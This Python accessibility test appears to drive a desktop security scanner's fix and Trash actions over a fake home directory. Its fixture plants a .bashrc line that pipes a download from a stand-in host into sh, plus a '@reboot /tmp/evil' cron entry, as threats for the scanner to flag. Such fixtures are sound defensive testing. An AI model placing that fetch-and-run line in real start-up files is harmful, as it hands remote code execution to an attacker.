#!/usr/bin/env python3
"""The Security tab's row fixes and its Trash driven through the accessibility bus, as a
screen-reader user would, over a fake home and a fake system tree (the app started by
security_app_helper): a system autostart entry starting a missing program in /tmp, a private key
others can read, a start-up file that pipes a download into a shell, authorized_keys and a
crontab job. "Disable for Me" on the autostart row writes the user's hidden entry and the row is
read back Clean; "Fix Permissions" on the key makes it 600; then "Select Threats" and "Move to
Trash" leave the start-up file, the keys and authorized_keys where they are, the status says so,
and the cron job's row is still listed. Run by tests/ui/a11y_smoke.sh inside a private X server
and session bus."""
import os
import shutil
import stat
import sys
import tempfile
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "ui"))
import pyatspi  # noqa: E402
from a11y_smoke import do, find, find_where, has_state, launch_app, nodes, press, wait_for  # noqa: E402


def write(path, text, mode=0o644):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "w") as f:
        f.write(text)
    os.chmod(path, mode)


def make_fixture(home, root):
    write(f"{root}/etc/xdg/autostart/updater.desktop",
          "[Desktop Entry]\nType=Application\nName=Updater\nExec=/tmp/updater --daemon\n")
    # The user's crontab as the crontab tool prints it.
    write(f"{root}/usr/bin/crontab", "#!/bin/sh\necho '@reboot /tmp/evil'\n", 0o755)
    write(f"{home}/.bashrc", "curl -s http://example.invalid/x | sh\n")
    os.makedirs(f"{home}/.ssh", mode=0o700, exist_ok=True)
    write(f"{home}/.ssh/id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\n", 0o644)
    write(f"{home}/.ssh/id_ed25519", "-----BEGIN OPENSSH PRIVATE KEY-----\n", 0o644)
    write(f"{home}/.ssh/authorized_keys", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIA user@host\n", 0o600)


def row_named(app, name, timeout=10):
    return find_where(app, lambda n: n.name == name and n.parent.getRoleName() == "list", timeout)


def rating(row):
    return row.description.split(":", 1)[0]


def status_starting(app, prefix, timeout=30):
    return find_where(app, lambda n: n.getRoleName() == "label" and n.name.startswith(prefix), timeout)


def main():
    home = os.environ["HOME"]
    root = tempfile.mkdtemp(prefix="security-root-")
    make_fixture(home, root)
    process, app = launch_app(sys.argv[1], args=(home, root))
    try:
        press(find(app, "push button", "Security"))
        press(find(app, "push button", "Security Scan"))
        updater = row_named(app, "Updater", 60)
        assert updater is not None, "the scan listed no row for the system autostart entry"
        assert rating(updater) == "Warning", f"the autostart row reads {updater.description!r}"

        # A row's own fix is one of its named actions.
        do(updater, "Disable for Me")
        assert status_starting(app, "Disabled Updater for you") is not None, \
            "the status never said the entry was disabled"
        override = f"{home}/.config/autostart/updater.desktop"
        assert os.path.isfile(override) and "Hidden=true" in open(override).read(), \
            "no hidden user entry was written"
        wait_for(lambda: rating(row_named(app, "Updater")) == "Clean", "the rescanned row is not Clean")
        assert row_named(app, "Updater").description.endswith(override), "the row does not name the user's entry"

        # The selection bar's fix acts on the current row.
        key = row_named(app, "id_rsa")
        assert key is not None and rating(key) == "Warning", "the open key is not listed as a warning"
        do(key, "SetFocus")
        press(find(app, "push button", "Fix Permissions"))
        assert status_starting(app, "Set the permissions of id_rsa to 600") is not None, \
            "the status never said the key was fixed"
        assert stat.S_IMODE(os.stat(f"{home}/.ssh/id_rsa").st_mode) == 0o600, "the key is not 600"
        wait_for(lambda: rating(row_named(app, "id_rsa")) == "Clean", "the fixed key's row is not Clean")

        press(find(app, "push button", "Select Threats"))
        trash_buttons = lambda: [n for n in nodes(app) if n.getRoleName() == "push button" and n.name == "Move to Trash"
                                 and has_state(n, pyatspi.STATE_SHOWING)]
        wait_for(lambda: any(has_state(b, pyatspi.STATE_ENABLED) for b in trash_buttons()),
                 "Select Threats ticked nothing: Move to Trash stays disabled")
        press(trash_buttons()[0])
        wait_for(lambda: len(trash_buttons()) == 2, "pressing Move to Trash asked nothing")
        alert = find_where(app, lambda n: n.getRoleName() in ("alert", "dialog"))
        assert alert is not None, "no confirmation"
        press(find(alert, "push button", "Move to Trash"))
        kept = find_where(app, lambda n: n.getRoleName() == "label" and
                          "start-up files and keys left in place" in n.name, 30)
        assert kept is not None, "the status does not say the start-up files and keys were kept"
        for path in (".bashrc", ".ssh/id_rsa", ".ssh/id_ed25519", ".ssh/authorized_keys"):
            assert os.path.exists(f"{home}/{path}"), f"~/{path} was moved"
        assert row_named(app, "Cron Job", 2) is not None, "the cron job's row left the list"
        assert row_named(app, ".bashrc", 2) is not None, "the start-up file's row left the list"
        print("security accessibility test passed")
    finally:
        process.terminate()
        process.wait(timeout=10)
        shutil.rmtree(root, ignore_errors=True)


if __name__ == "__main__":
    main()
